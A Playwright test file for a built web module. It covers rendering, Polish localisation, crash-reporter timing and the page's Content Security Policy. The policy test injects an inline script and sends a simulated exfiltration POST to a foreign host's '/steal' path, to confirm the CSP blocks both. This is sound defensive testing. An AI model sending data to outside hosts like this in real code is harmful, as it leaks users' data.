import type { Page, Route } from '@playwright/test';
import { mkdtemp, readFile, rm } from 'node:fs/promises';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { pathToFileURL } from 'node:url';
import { expect, test } from './fixtures/test-host';
import { buildModule, contentTypeOf } from './support/module-server';
import { FOREIGN_HOST_ORIGIN, TEST_API_ORIGIN } from './support/test-ports';

/**
 * `.invalid` is a reserved top-level domain that never resolves, so a report gets an answer only
 * where a page route gives one.
 */
const REPORTER_ORIGIN = 'https://reports.kelmo.invalid';
/**
 * Derived from the origin, so that reports go where `recordEnvelopes` intercepts them. The slice
 * drops the eight characters of the scheme, which leaves room for the key before the host name.
 */
const DSN = `https://key1@${REPORTER_ORIGIN.slice('https://'.length)}/1`;
/** An https asset origin with the folder under a sub-path, as a native host's asset loader serves it. */
const ASSET_ORIGIN = 'https://appassets.kelmo.test';
/**
 * Needs both slashes: the closing one lets `index.html` be appended directly, and lets the slice
 * in `serveAtAssetOrigin` leave a relative file name.
 */
const ASSET_PATH = '/assets/module/';

/** Builds the module as it ships, with a crash reporter, into a folder of its own. */
async function buildFolder(): Promise<string> {
  // `mkdtemp` adds a random suffix, so workers running at the same time do not build into one
  // another's folder.
  const outDir = await mkdtemp(join(tmpdir(), 'kelmo-folder-'));
  await buildModule(outDir, {
    apiOrigin: TEST_API_ORIGIN,
    hostOrigin: null,
    crashReporterDsn: DSN,
  });
  return outDir;
}

/**
 * The fake API as a host's API would answer a page of `pageOrigin` ("null" for file:), which the
 * fake API itself refuses: the answer and the CORS headers for that origin.
 */
async function answerApiFor(page: Page, pageOrigin: string): Promise<void> {
  // With credentials allowed, browsers do not accept `*` as a wildcard in these headers, so the
  // origin, headers and methods are spelled out.
  const cors = {
    'access-control-allow-origin': pageOrigin,
    'access-control-allow-credentials': 'true',
    'access-control-allow-headers': 'Application-Session-Token, Retry-Count, Content-Type',
    'access-control-allow-methods': 'GET, POST, DELETE, OPTIONS',
  };
  await page.route(`${TEST_API_ORIGIN}/**`, async (route: Route) => {
    // The preflight is answered here and does not reach the fake API.
    if (route.request().method() === 'OPTIONS') {
      await route.fulfill({ status: 204, headers: cors });
      return;
    }
    // A copy, so that `origin` can be dropped before the request goes on. Playwright gives header
    // names in lower case, hence `headers.origin`.
    const headers = { ...route.request().headers() };
    delete headers.origin;
    try {
      const response = await route.fetch({ headers });
      // Status and body come from the fake API. `cors` is spread last so that its values win over
      // headers of the same name in the answer.
      await route.fulfill({ response, headers: { ...response.headers(), ...cors } });
    } catch {
      // The page went away while its request was answered (the test is over); any other failure
      // reaches the page as a lost connection, which the test's own checks then see.
      await route.abort().catch(() => undefined);
    }
  });
}

/** The envelopes the page sends to the crash reporter, as text. */
async function recordEnvelopes(page: Page): Promise<string[]> {
  // Returned while still empty. The route handler keeps pushing to this same array, so a caller
  // has to poll it.
  const envelopes: string[] = [];
  await page.route(`${REPORTER_ORIGIN}/**`, async (route) => {
    envelopes.push(route.request().postData() ?? '');
    await route.fulfill({
      status: 200,
      body: '{}',
      headers: { 'access-control-allow-origin': '*' },
    });
  });
  return envelopes;
}

/** Serves the folder at ASSET_ORIGIN + ASSET_PATH. */
async function serveAtAssetOrigin(page: Page, folder: string): Promise<void> {
  await page.route(`${ASSET_ORIGIN}/**`, async (route) => {
    const path = new URL(route.request().url()).pathname;
    // A root-absolute address in the build, such as `/main.js`, falls outside the sub-path and
    // fails here, though it would work at the root of an origin.
    if (!path.startsWith(ASSET_PATH)) return route.fulfill({ status: 404 });
    try {
      // `/assets/module/index.html` becomes `index.html` inside the folder. A file that does not
      // exist makes `readFile` throw, which turns into the 404 below.
      const body = await readFile(join(folder, path.slice(ASSET_PATH.length)));
      await route.fulfill({
        body,
        contentType: contentTypeOf(path),
      });
    } catch {
      await route.fulfill({ status: 404 });
    }
  });
}

/** What the page's policy refused, as "directive address". */
async function watchViolations(page: Page): Promise<() => Promise<string[]>> {
  // Init scripts run before the page's own scripts, so violations during loading are seen too.
  await page.addInitScript(() => {
    const seen: string[] = [];
    (window as unknown as { __violations: string[] }).__violations = seen;
    document.addEventListener('securitypolicyviolation', (event) =>
      seen.push(`${event.effectiveDirective} ${event.blockedURI}`),
    );
  });
  return () => page.evaluate(() => (window as unknown as { __violations: string[] }).__violations);
}

let folder = '';

test.beforeAll(async () => {
  // Called inside the hook, this extends the time limit of the hook itself, which has a whole
  // build to wait for.
  test.setTimeout(120_000);
  folder = await buildFolder();
});

test.afterAll(async () => {
  if (folder !== '') await rm(folder, { recursive: true, force: true });
});

/**
 * `url` is a function because this list is made while the tests are being collected, before
 * `beforeAll` has set `folder`. A file: page has an opaque origin, which browsers send as the text
 * "null".
 */
const places = [
  { name: 'a file: URL', url: () => `${pathToFileURL(folder).href}/index.html`, origin: 'null' },
  {
    name: 'an https asset origin, under a sub-path',
    url: () => `${ASSET_ORIGIN}${ASSET_PATH}index.html`,
    origin: ASSET_ORIGIN,
  },
];

for (const place of places) {
  test.describe(`the built folder from ${place.name}`, () => {
    test.beforeEach(async ({ page }) => {
      await answerApiFor(page, place.origin);
      await recordEnvelopes(page);
      await serveAtAssetOrigin(page, folder);
    });

    test('shows the Friends tab with its rows and the fonts', async ({ host, page }) => {
      const violations = await watchViolations(page);
      await page.goto(`${place.url()}#/friends/2`);
      await expect(page.getByRole('tab', { name: /^Friends \d+$/ })).toHaveAttribute(
        'aria-selected',
        'true',
      );
      await expect(page.locator('[role="listitem"] .k-cell__title').first()).toBeVisible();
      await expect
        .poll(() =>
          page.evaluate(() => [...document.fonts].some((face) => face.status === 'loaded')),
        )
        .toBe(true);
      expect((await host.calls('kelmo/system', 'ready')).length).toBe(1);
      expect(await violations()).toEqual([]);
    });

    test.describe('in Polish', () => {
      test.use({ locale: 'pl-PL' });

      test('loads the Polish texts alone and shows no English first', async ({ page }) => {
        const languageScripts: string[] = [];
        page.on('request', (request) => {
          const file = /app-localizations-(\w+)-/.exec(request.url());
          if (file) languageScripts.push(file[1]);
        });
        // Every title and tab label the page ever shows, from its first frame on.
        await page.addInitScript(() => {
          const seen = new Set<string>();
          (window as unknown as { __shownTexts: Set<string> }).__shownTexts = seen;
          new MutationObserver(() => {
            for (const element of document.querySelectorAll('h1, [role="tab"]')) {
              seen.add(element.textContent ?? '');
            }
          }).observe(document, { childList: true, subtree: true, characterData: true });
        });
        await page.goto(`${place.url()}#/friends/2`);
        await expect(page.getByRole('heading', { level: 1, name: 'Kontakty' })).toBeVisible();
        await expect(page.getByRole('tab', { name: /^Znajomi/ })).toHaveAttribute(
          'aria-selected',
          'true',
        );
        await expect(page.locator('[role="listitem"] .k-cell__title').first()).toBeVisible();
        const shown = await page.evaluate(() => [
          ...(window as unknown as { __shownTexts: Set<string> }).__shownTexts,
        ]);
        expect(
          shown.filter((text) => /Contacts|Friends|Favourites|Invitations/.test(text)),
        ).toEqual([]);
        expect(languageScripts).toEqual(['pl']);
      });
    });

    test('keeps its policy: no foreign connection, no inline script', async ({ page }) => {
      const violations = await watchViolations(page);
      await page.goto(`${place.url()}#/friends/2`);
      await expect(page.locator('#root')).not.toBeEmpty();
      const ran = await page.evaluate(async (foreign) => {
        const inline = document.createElement('script');
        inline.textContent = 'window.__inlineRan = true;';
        document.body.append(inline);
        const sent = await fetch(`${foreign}/steal`, { method: 'POST', body: 'x' }).then(
          () => true,
          () => false,
        );
        return { inline: (window as { __inlineRan?: boolean }).__inlineRan === true, sent };
      }, FOREIGN_HOST_ORIGIN);
      expect(ran).toEqual({ inline: false, sent: false });
      const refused = (await violations()).map((line) => line.split(' ')[0]);
      expect(refused).toEqual(expect.arrayContaining(['script-src-elem', 'connect-src']));
    });
  });
}

test.describe('the crash reporter, set up after the first frame', () => {
  test('gets what was thrown before it was there', async ({ page }) => {
    await answerApiFor(page, 'null');
    const envelopes = await recordEnvelopes(page);
    // Thrown once the start scripts have run: before the first frame, before the reporter loads.
    await page.addInitScript(() => {
      document.addEventListener('DOMContentLoaded', () => {
        const loaded = document.querySelector('script[src*="crash-reporter"]') !== null;
        (window as unknown as { __reporterLoadedAtThrow: boolean }).__reporterLoadedAtThrow =
          loaded;
        // The rejection comes first because the `throw` ends the listener.
        void Promise.reject(new Error('rejected before the reporter'));
        throw new Error('thrown before the reporter');
      });
    });
    await page.goto(`${pathToFileURL(folder).href}/index.html#/friends/2`);
    await expect(page.getByRole('tab', { name: /^Friends \d+$/ })).toBeVisible();
    // Checks the premise of the test. `false` also shows that the listener ran, since the flag
    // would otherwise be undefined.
    expect(
      await page.evaluate(
        () => (window as { __reporterLoadedAtThrow?: boolean }).__reporterLoadedAtThrow,
      ),
    ).toBe(false);
    // The two errors may arrive in either order or in separate envelopes, so each message is
    // polled for on its own.
    for (const message of ['thrown before the reporter', 'rejected before the reporter']) {
      await expect
        .poll(() => envelopes.find((text) => text.includes(message)))
        .toMatch(/"handled":false/);
    }
  });
});

test.describe('the crash reporter, loaded after the first row', () => {
  test('waits for the first row, and then gets what was thrown while the rows were awaited', async ({
    page,
  }) => {
    await answerApiFor(page, 'null');
    const envelopes = await recordEnvelopes(page);
    // The friends list is held: the first frame comes, the first row does not.
    let release = () => {};
    const released = new Promise<void>((resolve) => (release = resolve));
    await page.route(
      (url) => url.origin === TEST_API_ORIGIN && url.pathname.endsWith('/friends'),
      async (route) => {
        if (route.request().method() !== 'OPTIONS') await released;
        await route.fallback();
      },
    );
    await page.goto(`${pathToFileURL(folder).href}/index.html#/friends/2`);
    await expect(page.getByRole('tab', { name: /^Friends/ })).toBeVisible();
    await page.evaluate(() => {
      setTimeout(() => {
        throw new Error('thrown while the rows were awaited');
      }, 0);
    });
    await page.waitForTimeout(300);
    const reporterScript = page.locator('script[src*="crash-reporter"]');
    await expect(reporterScript).toHaveCount(0);
    release();
    await expect(page.getByRole('listitem').first()).toBeVisible();
    await expect(reporterScript).toHaveCount(1);
    await expect
      .poll(() => envelopes.find((text) => text.includes('thrown while the rows were awaited')))
      .toMatch(/"handled":false/);
  });
});
